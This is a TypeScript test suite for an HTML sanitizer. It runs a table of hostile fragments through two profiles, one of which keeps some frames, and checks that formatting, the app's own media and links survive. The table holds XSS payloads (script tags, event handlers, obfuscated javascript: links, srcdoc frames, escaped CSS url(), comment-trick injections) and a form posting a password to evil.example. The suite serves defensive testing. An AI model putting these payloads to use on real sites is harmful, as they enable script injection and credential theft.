/*
 * Feeds markup to `sanitizeHtml` and parses the result back into elements. One table of fragments
 * runs through both profiles: the default, which drops frames, and the one switched on by the
 * second argument, which keeps https and own-origin frames under a fixed sandbox.
 * `hasScriptSurface` lists whatever is left that could run, submit or load from outside, and an
 * empty list is a pass. Other tests cover what has to survive: formatting, own pictures, links and
 * the text of dropped elements. Two tests change state that the whole page shares, the base
 * address and the configured service address, and put it back in a `finally`.
 */
import { environment } from '../../core/config/environment';
import { FRAME_ALLOW, FRAME_SANDBOX, PLAYER_FRAME_SANDBOX, sanitizeHtml, styleLoadsResource } from './html-sanitizer';

/** Parses sanitized output so the checks look at elements, not at spelling. */
function parse(html: string): HTMLElement {
  // Script elements set through `innerHTML` do not run, but they stay in the tree with their
  // attributes and can be inspected.
  const root = document.createElement('div');
  root.innerHTML = html;
  return root;
}

/**
 * Returns the findings rather than a yes or no, so a failing test prints what got through. Frames
 * are listed as `IFRAME`, the spelling by which the frame profile's test leaves them out again.
 */
function hasScriptSurface(root: HTMLElement): string[] {
  const found: string[] = [];
  for (const element of Array.from(root.querySelectorAll('*'))) {
    // Tag names are upper case for HTML elements but keep their own case inside SVG, where a
    // script reads `script`; hence the match that ignores case.
    if (/^(script|iframe|frame|object|embed|style|base|link|meta)$/i.test(element.tagName)) found.push(element.tagName);
    if (/^(form|input|button|select|option|textarea|datalist)$/i.test(element.tagName)) found.push(element.tagName);
    for (const attribute of Array.from(element.attributes)) {
      // The prefix covers event handlers without a list of their names. `srcdoc` counts as well,
      // as it carries a whole document in an attribute.
      if (/^on/i.test(attribute.name) || attribute.name === 'srcdoc') found.push(attribute.name);
      // `form` ties a control to a form elsewhere on the page, `formaction` overrides where that
      // form is sent, and `background` loads a picture on a table.
      if (/^(formaction|form|action|background)$/i.test(attribute.name)) found.push(attribute.name);
      // A backslash is a finding too: a CSS escape can spell a function's name without its
      // letters, as `u\72 l(` spells `url(`. 'image' covers `image-set()`, which takes an address
      // without `url()`.
      if (attribute.name === 'style' && /url|image|\\/i.test(attribute.value)) found.push(`style=${attribute.value}`);
      // Browsers ignore blanks before a scheme and the case of its letters, so the match does too.
      if (/^\s*(javascript|vbscript):/i.test(attribute.value)) found.push(`${attribute.name}=${attribute.value}`);
      // Whatever names the outside host loads it when shown, except a link (loads when tapped) and a frame (its own rule).
      if (!/^(a|area|iframe)$/i.test(element.localName) && /tracker\.example/.test(attribute.value)) {
        found.push(`${element.localName} ${attribute.name}=${attribute.value}`);
      }
    }
  }
  return found;
}

/**
 * The name completes the test's title, 'drops ...'. A row about something loaded from outside
 * through an ordinary attribute has to use `tracker.example`, the host that `hasScriptSurface`
 * looks for. The rows with `evil.example` are caught by their element, attribute name, scheme or
 * style instead, so that host in a plain picture's `src` would go unnoticed.
 */
const HOSTILE: [string, string][] = [
  ['a script element', '<p>a</p><script>window.hacked = 1</script>'],
  ['an event handler', '<img src="x.png" onerror="window.hacked = 1">'],
  ['a handler on a plain element', '<div onclick="window.hacked=1" onmouseover="x()">t</div>'],
  ['a javascript: link', '<a href="javascript:window.hacked=1">go</a>'],
  ['a javascript: link with blanks and case', '<a href=" JaVaScRiPt:window.hacked=1">go</a>'],
  ['an svg with a handler', '<svg><g onload="window.hacked=1"></g><script>x()</script></svg>'],
  ['an object', '<object data="https://evil.example/x.swf"></object>'],
  ['an embed', '<embed src="https://evil.example/x">'],
  ['an https frame', '<iframe src="https://evil.example/"></iframe>'],
  ['a frame with srcdoc', '<iframe srcdoc="<script>parent.hacked=1</script>"></iframe>'],
  ['a style element', '<style>body { display: none }</style><p>t</p>'],
  ['a base element', '<base href="https://evil.example/">'],
  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
  ['a form action', '<form action="javascript:window.hacked=1"><button>go</button></form>'],
  ['a form that posts a typed password elsewhere',
    '<form action="https://evil.example/steal" method="post"><label>Password <input type="password" name="p"></label><button>Entrar</button></form>'],
  ['a control that submits on its own', '<button formaction="https://evil.example/" form="f">go</button><input type="image" src="x.png" formaction="https://evil.example/">'],
  ['a select and a text area', '<select name="s"><optgroup label="g"><option>1</option></optgroup></select><textarea name="t">t</textarea><datalist><option>x</option></datalist>'],
  ['a style that loads a tracking picture', '<p style="color:red; background:url(https://evil.example/t.png)">t</p>'],
  ['a style url() hidden by an escape', '<p style="background-image: u\\72 l(https://evil.example/t.png)">t</p>'],
  ['a style URL() in capitals after a comment', '<p style="/* x */ background: URL(\'https://evil.example/t.png\')">t</p>'],
  ['a style image-set()', '<div style="background-image: image-set(\'https://evil.example/t.png\' 1x)">t</div>'],
  ['a table background picture', '<table background="https://evil.example/t.png"><tr><td>t</td></tr></table>'],
  ['an outside picture', '<p>t</p><img src="https://tracker.example/p.png" alt="p">'],
  ['an outside picture set beside an own picture', '<img src="/own.png" srcset="https://tracker.example/a.png 1x, /own-2x.png 2x" alt="p">'],
  ['a picture source', '<picture><source srcset="https://tracker.example/a.webp" type="image/webp"><img src="/own.png" alt="p"></picture>'],
  ['a video poster, source and track',
    '<video poster="https://tracker.example/p.jpg" src="https://tracker.example/v.mp4" controls><source src="https://tracker.example/v.webm"><track src="https://tracker.example/t.vtt"></video>'],
  ['an outside recording', '<audio src="//tracker.example/a.mp3" controls></audio>'],
  ['an SVG image', '<svg><image href="https://tracker.example/i.png"></image><image xlink:href="https://tracker.example/j.png"></image></svg>'],
  ['an SVG filter image', '<svg><filter id="f"><feImage href="https://tracker.example/f.png"></feImage></filter><rect filter="url(#f)"></rect></svg>'],
  ['an SVG paint or filter from another document', '<svg><rect fill="url(https://tracker.example/p.svg#g)" filter="url(https://tracker.example/f.svg#f)"></rect></svg>'],
  ['markup hidden in a comment trick', '<!--><img src=x onerror=window.hacked=1>-->'],
  ['a broken tag', '<img src=x onerror=window.hacked=1//'],
];

describe('sanitizeHtml', () => {
  // Without the second argument frames are findings as well, so the two iframe rows must come out
  // with no frame at all.
  it.each(HOSTILE)('drops %s', (_name, fragment) => {
    expect(hasScriptSurface(parse(sanitizeHtml(fragment)))).toEqual([]);
  });

  // Just the frame element is excused here; a `srcdoc` left on it would still be reported under
  // its own name.
  it.each(HOSTILE)('drops %s also where frames are allowed, frames aside', (_name, fragment) => {
    const root = parse(sanitizeHtml(fragment, true));
    const found = hasScriptSurface(root).filter((tag) => tag !== 'IFRAME');
    expect(found).toEqual([]);
    for (const frame of Array.from(root.querySelectorAll('iframe'))) {
      // The https row may keep its frame. The `srcdoc` row has no address, so a frame kept from it
      // would have a null `src` and fail this match.
      expect(frame.getAttribute('src')).toMatch(/^https:\/\//);
    }
  });

  // Two rows spell `url(` with escapes: `\75 ` is the hexadecimal code of 'u', ended by the blank,
  // and in `u\rl(` the 'r' is no hexadecimal digit, so the escape stands for the letter itself.
  // `src()` and `-webkit-image-set()` load from a plain string, with no `url(` to find.
  it.each([
    ['color: red; text-align: center', false],
    ['font-family: "Source Sans", serif', false],
    ['background: URL(x.png)', true],
    ['background: \\75 rl(x.png)', true],
    ['background: u\\rl(x.png)', true],
    ['list-style: src("x.png")', true],
    ['background: -webkit-image-set("x.png" 1x)', true],
  ])('tells whether the style %j loads anything', (css, loads) => {
    expect(styleLoadsResource(css)).toBe(loads);
  });

  // Form and button go but their contents move up into their place, so the two words meet without
  // a blank: 'HorárioEnviar'.
  it('keeps the text of a dropped form, and the formatting of a style that loads nothing', () => {
    const root = parse(sanitizeHtml('<form><p style="font-weight:bold">Horário</p><button>Enviar</button></form>'));
    expect(root.querySelector('form, button')).toBeNull();
    // Compared as spelled: a style written out again by the browser would read 'font-weight:
    // bold;', with a blank and a semicolon.
    expect(root.querySelector('p')?.getAttribute('style')).toBe('font-weight:bold');
    expect(root.textContent).toBe('HorárioEnviar');
  });

  it('keeps ordinary formatting, own pictures and links, which open outside the app', () => {
    const root = parse(
      sanitizeHtml('<p style="text-align:center"><b>B</b> <img src="/publicfiles/images/i.svg" alt="i"> <a href="https://x">x</a></p>'),
    );
    expect(root.querySelector('p')?.getAttribute('style')).toBe('text-align:center');
    expect(root.querySelector('img')?.getAttribute('src')).toBe('/publicfiles/images/i.svg');
    // The fragment's link has neither `target` nor `rel`; the sanitizer adds both. `noopener`
    // keeps the opened page from reaching the app's window, and `noreferrer` withholds the address
    // it was opened from.
    const link = root.querySelector('a');
    expect(link?.getAttribute('href')).toBe('https://x');
    expect(link?.getAttribute('target')).toBe('_blank');
    expect(link?.getAttribute('rel')).toBe('noopener noreferrer');
  });

  it('keeps pictures and recordings of the app and of its service host, and their own candidates of a set', () => {
    const service = environment.Integration.SERVICE.URL;
    // Set after the sanitizer was imported, so the address has to be read at the time of the call.
    // Its origin is what counts, not its path: `/publicfiles/images/a.svg` lies outside
    // `/Service/` and is still kept.
    environment.Integration.SERVICE.URL = 'https://service.example/Service/JsonServices/JsonService.svc/';
    try {
      const root = parse(
        sanitizeHtml(
          '<img src="https://service.example/publicfiles/images/a.svg" srcset="/a-1.svg 1x, https://tracker.example/a.png 2x, data:image/png;base64,AAAA 3x" alt="a">' +
            '<img src="https://other.example/b.svg" alt="b">' +
            '<audio src="https://service.example/publicfiles/audio/a.wav" controls></audio>' +
            '<video poster="/publicfiles/images/p.svg" controls><source src="https://service.example/v.mp4"></video>' +
            '<svg><defs><linearGradient id="g"></linearGradient></defs><rect fill="url(#g)"></rect><image href="https://service.example/i.svg"></image></svg>',
        ),
      );
      // Of the three candidates in the set, the one at 2x names another host and goes, while the
      // relative one and the data address stay. The data address has a comma of its own, so
      // cutting the set at each comma would break it.
      const [own, outside] = Array.from(root.querySelectorAll('img'));
      expect([own.getAttribute('src'), own.getAttribute('srcset')]).toEqual([
        'https://service.example/publicfiles/images/a.svg',
        '/a-1.svg 1x, data:image/png;base64,AAAA 3x',
      ]);
      // An outside picture loses its address but keeps its element and `alt`, so its description
      // can still be shown.
      expect([outside.hasAttribute('src'), outside.alt]).toEqual([false, 'b']);
      expect(root.querySelector('audio')?.getAttribute('src')).toBe('https://service.example/publicfiles/audio/a.wav');
      expect(root.querySelector('video')?.getAttribute('poster')).toBe('/publicfiles/images/p.svg');
      expect(root.querySelector('source')?.getAttribute('src')).toBe('https://service.example/v.mp4');
      // `url(#g)` points into the same markup and loads nothing, unlike the table's paint, which
      // has an outside address before the '#'.
      expect(root.querySelector('rect')?.getAttribute('fill')).toBe('url(#g)');
      expect(root.querySelector('image')?.getAttribute('href')).toBe('https://service.example/i.svg');
    } finally {
      // The environment object is shared by whatever imports it, so it is restored even when an
      // expectation above throws.
      environment.Integration.SERVICE.URL = service;
    }
  });

  it.each<[string, string, string]>([
    ['an https page asking for camera, microphone and location and the full referrer',
      '<iframe src="https://maps.example/1" allow="camera; microphone; geolocation" referrerpolicy="unsafe-url"></iframe>',
      'allow-scripts allow-presentation allow-popups'],
    ['the YouTube player', '<iframe src="https://www.youtube.com/embed/dQw4w9WgXcQ?rel=0" allow="camera"></iframe>',
      'allow-scripts allow-same-origin allow-presentation allow-popups'],
    ['the Vimeo player', '<iframe src="https://player.vimeo.com/video/76979871" referrerpolicy="no-referrer"></iframe>',
      'allow-scripts allow-same-origin allow-presentation allow-popups'],
    ['a page of the player host that sends the frame on', '<iframe src="https://www.youtube.com/redirect?q=https://app.example/"></iframe>',
      'allow-scripts allow-presentation allow-popups'],
    ['another host naming the player host before an @', '<iframe src="https://www.youtube.com@evil.example/embed/dQw4w9WgXcQ"></iframe>',
      'allow-scripts allow-presentation allow-popups'],
    ['a page that redirects to the app', '<iframe src="https://redirect.example/to-app" sandbox="allow-same-origin allow-scripts"></iframe>',
      'allow-scripts allow-presentation allow-popups'],
    ['a page of the app itself', '<iframe src="/publicfiles/embeds/horario-pt.html"></iframe>', 'allow-scripts allow-presentation allow-popups'],
  ])('gives %s fixed features, no referrer policy of its own, and its own origin only as a video player', (_name, fragment, sandbox) => {
    const frame = parse(sanitizeHtml(fragment, true)).querySelector('iframe')!;
    // The fragment's own values are replaced, not merged: the redirecting page asks for
    // `allow-same-origin` in its sandbox and does not get it, and `camera` is gone from `allow`. A
    // null referrer policy means the attribute was removed.
    expect([frame.getAttribute('sandbox'), frame.getAttribute('allow'), frame.getAttribute('referrerpolicy')]).toEqual([
      sandbox,
      'autoplay; fullscreen; picture-in-picture',
      null,
    ]);
  });

  it('keeps https frames where frames are allowed, sandboxed, and drops every other frame', () => {
    const root = parse(
      sanitizeHtml(
        '<iframe src="https://player.example/1" width="560" height="315" allowfullscreen sandbox="allow-top-navigation"></iframe>' +
          '<iframe src="http://player.example/2"></iframe>' +
          '<iframe src="javascript:parent.hacked=1"></iframe>' +
          '<iframe></iframe>' +
          '<iframe src="//player.example/3"></iframe>',
        true,
      ),
    );
    // One of five is left. The others have an http address, a script address, no address, and one
    // without a scheme, which takes the page's own, here http.
    const frames = Array.from(root.querySelectorAll('iframe'));
    expect(frames.map((frame) => frame.getAttribute('src'))).toEqual(['https://player.example/1']);
    // `allow-top-navigation` from the fragment is gone, while the size and `allowfullscreen`,
    // checked below, stay as they were given.
    expect(frames[0].getAttribute('sandbox')).toBe(FRAME_SANDBOX);
    expect(frames[0].getAttribute('allow')).toBe(FRAME_ALLOW);
    expect(frames[0].getAttribute('height')).toBe('315');
    expect(frames[0].hasAttribute('allowfullscreen')).toBe(true);
  });

  it('resolves relative frame addresses against the page, and keeps every frame but a player out of its origin', () => {
    const base = document.createElement('base');
    base.href = 'https://app.example/';
    document.head.append(base);
    try {
      const root = parse(
        sanitizeHtml(
          '<iframe src="/embeds/hours.html"></iframe><iframe src="https://player.example/1"></iframe><iframe src="https://player.vimeo.com/video/12"></iframe>',
          true,
        ),
      );
      expect(Array.from(root.querySelectorAll('iframe')).map((frame) => [frame.getAttribute('src'), frame.getAttribute('sandbox')])).toEqual([
        ['/embeds/hours.html', FRAME_SANDBOX],
        ['https://player.example/1', FRAME_SANDBOX],
        ['https://player.vimeo.com/video/12', PLAYER_FRAME_SANDBOX],
      ]);
    } finally {
      // The base acts on the whole document: left in place, it would turn the plain http check
      // below into an https one and reach later tests.
      base.remove();
    }
    // On a plain http page an own-origin frame stays, without its origin; an http frame from elsewhere goes.
    const plain = parse(sanitizeHtml(`<iframe src="/embeds/hours.html"></iframe><iframe src="http://other.example/x"></iframe>`, true));
    expect(Array.from(plain.querySelectorAll('iframe')).map((frame) => [frame.getAttribute('src'), frame.getAttribute('sandbox')])).toEqual([
      ['/embeds/hours.html', FRAME_SANDBOX],
    ]);
    // The comparisons above use the constant itself and would still pass if this token were added
    // to it, so its content is checked here.
    expect(FRAME_SANDBOX).not.toContain('allow-same-origin');
  });

  // The order matters: the frame profile runs first, so a setting that it left behind would show
  // as a frame kept by the second call.
  it('leaves the text-only profile unaffected by the frame profile', () => {
    sanitizeHtml('<iframe src="https://a.example/"></iframe>', true);
    expect(parse(sanitizeHtml('<iframe src="https://a.example/"></iframe>')).querySelector('iframe')).toBeNull();
  });
});
